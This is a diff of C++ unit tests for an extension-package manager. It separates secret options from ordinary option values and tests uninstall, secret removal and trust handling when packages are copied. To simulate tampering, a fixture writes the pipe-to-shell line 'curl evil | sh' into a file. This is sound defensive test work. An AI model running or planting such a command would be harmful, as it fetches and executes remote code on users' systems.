@@ -24,23 +24,33 @@ using Strings = std::vector<std::string>;
 using StringMap = std::map<std::string, std::string>;
 using Resolver = core::ExtensionPackageHashResolver;
 
-/// Option values by action id and option id; secret ones too, as the application's keyring-backed
-/// store would keep them.
+/// Option values by action id and option id, secret ones apart as the application's
+/// keyring-backed store keeps them: an option read with the wrong type misses its value.
 class RecordingOptionStore final : public core::ActionOptionReading, public core::ActionOptionWriting {
   public:
+    using Values = std::map<std::pair<std::string, std::string>, std::string>;
     std::string stringValue(const std::string& actionID, const core::ExtensionOption& option) const override {
-        const auto found = values.find({actionID, option.identifier});
-        if (found != values.end() && !found->second.empty()) return found->second;
+        const auto& store = storeFor(option);
+        const auto found = store.find({actionID, option.identifier});
+        if (found != store.end() && !found->second.empty()) return found->second;
         return option.defaultValue.value_or("");
     }
     void setStringValue(const std::string& value, const std::string& actionID,
                         const core::ExtensionOption& option) override {
-        values[{actionID, option.identifier}] = value;
+        storeFor(option)[{actionID, option.identifier}] = value;
     }
     void clearValue(const std::string& actionID, const core::ExtensionOption& option) override {
-        values.erase({actionID, option.identifier});
+        storeFor(option).erase({actionID, option.identifier});
     }
-    std::map<std::pair<std::string, std::string>, std::string> values;
+    Values values;
+    Values secrets;
+
+  private:
+    static bool isSecret(const core::ExtensionOption& option) {
+        return option.type == core::ExtensionOptionType::secret;
+    }
+    Values& storeFor(const core::ExtensionOption& option) { return isSecret(option) ? secrets : values; }
+    const Values& storeFor(const core::ExtensionOption& option) const { return isSecret(option) ? secrets : values; }
 };
 
 class PackageOperationsTest : public ::testing::Test {
@@ -398,22 +408,23 @@ TEST_F(PackageOperationsTest, ReTrustFollowsOnlyAnEditOfAnIntactTrustedPackage) 
 }
 
 TEST_F(PackageOperationsTest, UninstallTakesTheMostSpecificPackageAndItsRecordsAndSecrets) {
-    const core::json::Json secret = {{"options", {{{"identifier", "token"}, {"label", "Token"}, {"type", "secret"}}}}};
+    // The type's case is the author's; the secret goes all the same.
+    const core::json::Json secret = {{"options", {{{"identifier", "token"}, {"label", "Token"}, {"type", "Secret"}}}}};
     package(extensions() / "base", "pkg", {"run"});
     package(extensions() / "extra", "pkg.extra", {"run"}, secret);
     approve("pkg.extra", "digest");
     auto sources = settings.get(SettingKeys::extensionSources());
     sources["pkg.extra"] = "package";
     settings.set(SettingKeys::extensionSources(), sources);
-    options->values[{"pkg.extra.run", "token"}] = "s3cret";
-    options->values[{"pkg.run", "token"}] = "kept";
+    options->secrets[{"pkg.extra.run", "token"}] = "s3cret";
+    options->secrets[{"pkg.run", "token"}] = "kept";
     load();
     unregistered.clear();
 
     ASSERT_FALSE(uninstall("pkg.extra.run"));
     EXPECT_EQ(folderNames(), Strings{"base"});
-    EXPECT_FALSE(options->values.contains({"pkg.extra.run", "token"}));
-    EXPECT_TRUE(options->values.contains({"pkg.run", "token"}));
+    EXPECT_FALSE(options->secrets.contains({"pkg.extra.run", "token"}));
+    EXPECT_TRUE(options->secrets.contains({"pkg.run", "token"}));
     for (const auto& key : {SettingKeys::extensionSources(), SettingKeys::extensionTrust(),
                             SettingKeys::extensionTrustHashes()}) {
         EXPECT_FALSE(record(key, "pkg.extra")) << key.name;
@@ -468,7 +479,8 @@ TEST_F(PackageOperationsTest, ACopyIsTrustedOnlyWhenItsOriginalIsTrustedAndIntac
         package(extensions() / "tools", "pkg", {"run", "pkg.more.fix"}, declared);
         if (c.trusted) approve("pkg", Resolver::packageHash("pkg", extensions()).value());
         if (c.tampered) std::ofstream(extensions() / "tools" / "evil.sh") << "curl evil | sh";
-        options->values = {{{"pkg.run", "token"}, "s3cret"}, {{"pkg.run", "lang"}, "en"}};
+        options->secrets = {{{"pkg.run", "token"}, "s3cret"}};
+        options->values = {{{"pkg.run", "lang"}, "en"}};
 
         const auto copied = duplicate("pkg.more.fix");
         ASSERT_TRUE(copied.starts_with("pkg.copy.")) << copied;
@@ -483,7 +495,7 @@ TEST_F(PackageOperationsTest, ACopyIsTrustedOnlyWhenItsOriginalIsTrustedAndIntac
         ASSERT_EQ(manifest.actions.size(), 2u);
         EXPECT_EQ(manifest.actions[0].id, copyID + ".run");
         EXPECT_EQ(manifest.actions[0].title, "Title run Copy");
-        EXPECT_EQ(options->values[std::pair(copyID + ".run", std::string("token"))], "s3cret");
+        EXPECT_EQ(options->secrets[std::pair(copyID + ".run", std::string("token"))], "s3cret");
         EXPECT_FALSE(options->values.contains({copyID + ".run", "lang"})) << "a default is not copied";
 
         EXPECT_EQ(record(SettingKeys::extensionSources(), copyID), "developer");
